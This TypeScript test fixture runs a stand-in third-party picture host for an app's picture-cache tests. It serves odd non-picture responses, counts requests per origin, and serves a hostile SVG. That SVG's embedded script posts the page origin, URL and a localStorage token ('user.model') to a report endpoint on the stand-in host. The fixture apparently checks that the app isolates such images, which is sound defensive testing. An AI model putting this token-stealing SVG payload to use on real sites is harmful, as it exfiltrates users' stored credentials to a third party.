// A picture host of someone else's on origin B, for the picture cache's tests: a hostile SVG whose
// script reports where it ran and what it could read, answers at picture addresses that are no
// pictures, and a count of the picture requests either origin served.
import type { ServerResponse } from "node:http";
import { type Json, onReset, registerVerb } from "../core";
import { keepNewestOf, readBodyWithin } from "../guards";
import { addRawRoute } from "../server";

export const PICTURES_PREFIX = "/pictures/";
const REPORT_PATH = `${PICTURES_PREFIX}report`;
const REPORT_LIMIT = 200;
const REPORT_BODY_LIMIT = 4096;
const COUNTED_PATHS = 2000;

/** An 8 x 8 orange PNG. */
const PNG = Buffer.from(
  "iVBORw0KGgoAAAANSUhEUgAAAAgAAAAICAIAAABLbSncAAAAEUlEQVR42mP478OAFTEMLQkAlWhSwc2AfJIAAAAASUVORK5CYII=",
  "base64",
);

/** The script of the hostile picture: it tells its own host where it ran and what it could read. */
function hostileSvg(reportTo: string): string {
  const script = `fetch(${JSON.stringify(reportTo)}, { method: "POST", mode: "no-cors", body: JSON.stringify({
    origin: location.origin, href: location.href, token: localStorage.getItem("user.model") }) });`;
  return `<svg xmlns="http://www.w3.org/2000/svg" viewBox="0 0 48 48" width="48" height="48">
<rect width="48" height="48" rx="10" fill="#7a2bd8"/><path d="M14 34l10-20 10 20z" fill="#fff"/>
<script>${script}</script></svg>`;
}

export interface HostileReport {
  origin: string;
  href: string;
  token: string | null;
}

const served = new Map<string, number>();
let reports: HostileReport[] = [];

function count(origin: "A" | "B", path: string): void {
  const key = `${origin}${path}`;
  if (!served.has(key) && served.size >= COUNTED_PATHS) return;
  served.set(key, (served.get(key) ?? 0) + 1);
}

onReset(() => {
  served.clear();
  reports = [];
});

function send(res: ServerResponse, status: number, type: string | null, body: Buffer | string = ""): void {
  res.writeHead(status, {
    // Readable by the app's fetch, as a picture host's replies are; no lifetime, as many send.
    "access-control-allow-origin": "*",
    ...(type ? { "content-type": type } : {}),
  });
  res.end(body);
}

// Every file origin A serves is counted; the static files come after these routes.
addRawRoute("A", (req, _res, url) => {
  if (req.method === "GET") count("A", url.pathname);
  return false;
});

addRawRoute("B", async (req, res, url) => {
  if (!url.pathname.startsWith(PICTURES_PREFIX)) return false;
  if (url.pathname === REPORT_PATH && req.method === "POST") {
    try {
      const r = JSON.parse(await readBodyWithin(req, REPORT_BODY_LIMIT)) as HostileReport;
      keepNewestOf(
        reports,
        { origin: String(r.origin), href: String(r.href), token: r.token ?? null },
        REPORT_LIMIT,
      );
    } catch {
      // not a report
    }
    send(res, 204, null);
    return true;
  }
  count("B", url.pathname);
  const name = url.pathname.slice(PICTURES_PREFIX.length);
  switch (name) {
    case "hostile.svg":
      send(res, 200, "image/svg+xml", hostileSvg(`http://${req.headers.host}${REPORT_PATH}`));
      return true;
    case "empty.png":
      send(res, 204, "image/png");
      return true;
    case "page.png":
      send(res, 200, "text/html; charset=utf-8", "<!doctype html><title>Not a picture</title><p>A page</p>");
      return true;
    case "dot.png":
      send(res, 200, "image/png", PNG);
      return true;
    default:
      send(res, 404, "text/plain", "no such picture");
      return true;
  }
});

// POST /__standin/pictures-state -> {served: {"A/path" | "B/path": count}, reports}: the requests
// of each picture address and what the hostile picture's script reported.
registerVerb("pictures-state", () => ({ served: Object.fromEntries(served), reports }) as unknown as Json);
